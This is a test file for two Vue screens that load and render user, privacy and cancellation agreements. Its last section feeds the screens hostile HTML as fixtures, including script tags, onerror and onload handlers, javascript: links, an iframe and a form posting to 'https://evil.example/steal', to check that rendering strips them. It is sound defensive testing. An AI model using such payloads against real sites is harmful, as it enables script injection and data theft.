// @vitest-environment happy-dom
import { flushPromises } from '@vue/test-utils'
import { createPinia, setActivePinia } from 'pinia'
import { afterAll, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest'
import type { Component } from 'vue'
import { mountScreen, type MountedScreen } from '@test/mount'
import { createTestShell } from '@test/shell'
import { watchedHttp } from '@test/watched-http'
import { createWebHttp } from '@/shell/web-http'
import { pageAtOrigin, startRecordingServer, type Reply, type RecordingServer } from '@test/recording-server'
import CancelAgreementScreen from '../cancel-agreement/cancel-agreement.vue'
import AgreementScreen from './agreement.vue'

let server: RecordingServer
const mounted: MountedScreen[] = []

beforeAll(async () => {
  server = await startRecordingServer()
  pageAtOrigin(server.origin)
})
afterAll(() => server.close())
beforeEach(() => {
  for (const screen of mounted.splice(0)) screen.host.unmount()
  server.requests.length = 0
  setActivePinia(createPinia())
})

const envelope = (data: unknown): Reply => ({ body: { code: 200, data, message: 'success' } })
const agreementText = (agreement: string) => JSON.stringify({ agreement })

const screens = {
  agreement: { component: AgreementScreen as Component, url: '/pages/agreement/agreement?type=user' },
  cancel: { component: CancelAgreementScreen as Component, url: '/pages/cancel-agreement/cancel-agreement' },
}
type ScreenName = keyof typeof screens

async function waitFor(done: () => boolean): Promise<void> {
  for (let i = 0; i < 100 && !done(); i++) {
    await new Promise((resolve) => setTimeout(resolve, 5))
    await flushPromises()
  }
}

/** Opens a screen over the recording server and waits until its load has ended. */
async function open(name: ScreenName, reply: Reply, url = screens[name].url, below?: string) {
  server.reply(() => reply)
  const shell = createTestShell({ http: createWebHttp({ baseUrl: server.origin }) })
  if (below) await shell.stack.open(below)
  const screen = await mountScreen(screens[name].component, { shell, url })
  mounted.push(screen)
  const { host } = screen
  await waitFor(() => !host.text().includes('加载中...'))
  return { ...screen, shell, host }
}

function failureLogs(shell: ReturnType<typeof createTestShell>) {
  return shell.log.errors.filter((entry) => entry[0] === '获取协议内容失败:')
}

describe('agreement screens: the answers', () => {
  type Shown = { html: string } | 'empty'
  it.each<[string, Reply, Shown, boolean, Shown, boolean]>([
    // case, answer, agreement screen shows, its toast and log, cancellation shows, its log
    ['JSON text with agreement', envelope(agreementText('<p>第一条 条款正文</p>')), { html: '第一条 条款正文' }, false, { html: '第一条 条款正文' }, false],
    ['a record without agreement', envelope(JSON.stringify({ title: '协议' })), 'empty', false, 'empty', false],
    ['an empty text', envelope(''), 'empty', false, 'empty', false],
    ['no data', envelope(null), 'empty', false, 'empty', false],
    ['a plain text that is not JSON', envelope('纯文本协议'), { html: '纯文本协议' }, false, 'empty', true],
    ['a refusal by the server', { body: { code: 500, data: null, message: '系统繁忙' } }, 'empty', true, 'empty', true],
    ['an answer that is not an envelope', { status: 502, body: 'Bad Gateway' }, 'empty', true, 'empty', true],
  ])('%s', async (_case, reply, agreementShows, agreementFails, cancelShows, cancelLogs) => {
    for (const [name, shows, fails] of [
      ['agreement', agreementShows, agreementFails],
      ['cancel', cancelShows, cancelLogs],
    ] as const) {
      const { host, shell } = await open(name, reply)
      const html = host.find('.agreement-html')
      if (shows === 'empty') {
        expect(html.exists(), name).toBe(false)
        expect(host.text(), name).toContain('暂无协议内容')
      } else {
        expect(html.text(), name).toBe(shows.html)
        expect(host.text(), name).not.toContain('暂无协议内容')
      }
      expect(host.text(), name).not.toContain('加载中...')
      expect(failureLogs(shell), name).toHaveLength(fails ? 1 : 0)
      // Only the agreement screen tells the user, in its own toast with the error look.
      const toast = host.find('.toast')
      if (name === 'agreement' && fails) {
        expect(toast.text()).toBe('获取协议内容失败')
        expect(toast.find('[data-icon="error"]').exists()).toBe(true)
      } else {
        expect(toast.exists(), name).toBe(false)
      }
      expect(shell.ui.toasts, name).toEqual([])
    }
  })

  it('shows the empty picture on the agreement screen only', async () => {
    const agreement = await open('agreement', envelope(''))
    expect(agreement.host.find('.agreement__empty img').attributes('src')).toBe('/static/noNei.png')
    const cancel = await open('cancel', envelope(''))
    expect(cancel.host.find('img[src="/static/noNei.png"]').exists()).toBe(false)
  })

  it.each<[ScreenName, Reply]>([
    ['agreement', { body: { code: 500, data: null, message: '系统繁忙' }, delayMs: 150 }],
    ['cancel', { body: { code: 500, data: null, message: '系统繁忙' }, delayMs: 150 }],
    ['cancel', { ...envelope('纯文本'), delayMs: 150 }],
  ])('%s: a reply that comes after the screen was left changes nothing', async (name, reply) => {
    server.reply(() => reply)
    const watched = watchedHttp(server.origin)
    const shell = createTestShell({ http: watched.http })
    await shell.stack.open('/pages/login/login')
    const screen = await mountScreen(screens[name].component, { shell, url: screens[name].url })
    mounted.push(screen)
    expect(screen.host.text()).toContain('加载中...')
    await shell.stack.goBack()
    // Until the late reply has been handled, "nothing changed" would hold whatever the screen does with it.
    await watched.answered()
    expect(server.requests).toHaveLength(1)
    expect(shell.log.errors).toEqual([])
    expect(document.querySelector('.toast')).toBeNull()
    expect(shell.ui.toasts).toEqual([])
  })
})

describe('agreement screens: titles and calls', () => {
  it.each([
    ['/pages/agreement/agreement?type=privacy', '隐私协议', '/api/front/agreement/userprivacyinfo'],
    ['/pages/agreement/agreement?type=user', '用户服务协议', '/api/front/agreement/userinfo'],
    ['/pages/agreement/agreement?type=other', '用户服务协议', '/api/front/agreement/userinfo'],
    ['/pages/agreement/agreement', '用户隐私协议', '/api/front/agreement/userinfo'],
  ])('%s: titled "%s", loads %s', async (url, title, path) => {
    const { host } = await open('agreement', envelope(agreementText('<p>x</p>')), url)
    expect(host.find('.nav-bar__title').text()).toBe(title)
    expect(host.find('.nav-bar__back').exists()).toBe(true)
    expect(server.requests.map((request) => [request.method, request.path])).toEqual([['GET', path]])
  })

  it('cancellation agreement: a white bar titled "注销协议" with the back control, loading its own agreement', async () => {
    const { host } = await open('cancel', envelope(agreementText('<p>x</p>')))
    expect(host.find('.nav-bar__title').text()).toBe('注销协议')
    expect(host.find('.nav-bar').attributes('style')).toMatch(/background-color: (#ffffff|rgb\(255, 255, 255\))/i)
    expect(host.find('.nav-bar__back').exists()).toBe(true)
    expect(server.requests.map((request) => [request.method, request.path])).toEqual([['GET', '/api/front/agreement/useraccountcancelinfo']])
  })
})

/** Links and a form as an agreement may hold them, around the visible text. */
const LINKS = [
  '<p id="top">协议正文</p>',
  '<a id="js-link" href="javascript:window.__agreementFlag = \'link\'">坏链接</a>',
  '<form id="steal" action="https://evil.example/steal" method="post"><input name="q"><button id="send" type="submit">提交</button></form>',
  '<a id="web-link" href="https://example.com/terms">条款</a>',
  '<a id="ftp-link" href="ftp://example.com/file">文件</a>',
  '<a id="anchor-link" href="#sec2">跳到第二节</a>',
  '<h3 id="sec2">第二节</h3>',
].join('')

const flag = () => (window as { __agreementFlag?: unknown }).__agreementFlag

describe.each<ScreenName>(['agreement', 'cancel'])('%s screen: hostile HTML', (name) => {
  async function openWith(html: string) {
    delete (window as { __agreementFlag?: unknown }).__agreementFlag
    const screen = await open(name, envelope(agreementText(html)))
    return { ...screen, root: screen.host.find('.agreement-html').element as HTMLElement }
  }

  it.each([
    ['a script', '<script>window.__agreementFlag = "script"</script>', 'script'],
    ['an image with an error handler', '<img src="x" onerror="window.__agreementFlag = \'img\'">', 'img'],
    ['a javascript: link', '<a href="javascript:window.__agreementFlag = \'link\'">坏链接</a>', 'a'],
    ['a frame', '<iframe src="https://evil.example/"></iframe>', 'p'],
    ['an svg with a load handler', '<svg onload="window.__agreementFlag = \'svg\'"><a href="javascript:void(0)"><text>t</text></a></svg>', 'p'],
    ['an element with a style handler', '<div style="color:red" onmouseover="window.__agreementFlag = \'div\'">悬停</div>', 'div'],
  ])('%s is shown without anything that can run', async (_case, fragment, fire) => {
    const { root } = await openWith(LINKS + fragment)
    // The agreement is shown as markup, not as escaped text.
    expect(root.querySelector('#top')?.textContent).toBe('协议正文')
    expect(root.querySelectorAll('script, iframe, object, embed')).toHaveLength(0)
    for (const element of Array.from(root.querySelectorAll('*'))) {
      for (const attribute of Array.from(element.attributes)) {
        expect(attribute.name, element.outerHTML).not.toMatch(/^on/i)
        expect(attribute.value.replace(/\s/g, ''), element.outerHTML).not.toMatch(/^javascript:/i)
      }
    }
    for (const element of Array.from(root.querySelectorAll(fire))) {
      for (const type of ['error', 'load', 'mouseover', 'click']) element.dispatchEvent(new Event(type, { bubbles: true, cancelable: true }))
    }
    expect(flag()).toBeUndefined()
  })

  it.each([
    ['an https link opens outside the app', '#web-link', ['https://example.com/terms'], []],
    ['a link of another scheme is refused', '#ftp-link', [], ['ftp://example.com/file']],
    ['a link whose javascript address was removed does nothing', '#js-link', [], []],
  ])('%s, and the page stays', async (_case, selector, opened, refused) => {
    const { root, shell } = await openWith(LINKS)
    const before = window.location.href
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    root.querySelector(selector)!.dispatchEvent(click)
    expect(click.defaultPrevented).toBe(true)
    expect(shell.device.openedExternal).toEqual(opened)
    expect(shell.device.refusedExternal).toEqual(refused)
    expect(window.location.href).toBe(before)
    expect(flag()).toBeUndefined()
  })

  it('an in-page anchor scrolls to its target without leaving the page', async () => {
    const { root, shell } = await openWith(LINKS)
    const target = root.querySelector('#sec2') as HTMLElement
    const scrolled = vi.fn()
    target.scrollIntoView = scrolled
    const before = window.location.href
    const click = new MouseEvent('click', { bubbles: true, cancelable: true })
    root.querySelector('#anchor-link')!.dispatchEvent(click)
    expect(click.defaultPrevented).toBe(true)
    expect(scrolled).toHaveBeenCalledTimes(1)
    expect(window.location.href).toBe(before)
    expect(shell.device.openedExternal).toEqual([])
  })

  it('a form in it is never submitted', async () => {
    const { root } = await openWith(LINKS)
    const before = window.location.href
    const seen: boolean[] = []
    const record = (event: Event) => seen.push(event.defaultPrevented)
    document.addEventListener('submit', record)
    try {
      ;(root.querySelector('#send') as HTMLButtonElement).click()
      const submit = new Event('submit', { bubbles: true, cancelable: true })
      root.querySelector('#steal')!.dispatchEvent(submit)
      expect(submit.defaultPrevented).toBe(true)
      expect(seen.length).toBeGreaterThan(0)
      expect(seen.every(Boolean)).toBe(true)
    } finally {
      document.removeEventListener('submit', record)
    }
    await flushPromises()
    expect(window.location.href).toBe(before)
    expect(server.requests.map((request) => request.path)).not.toContain('/steal')
  })
})
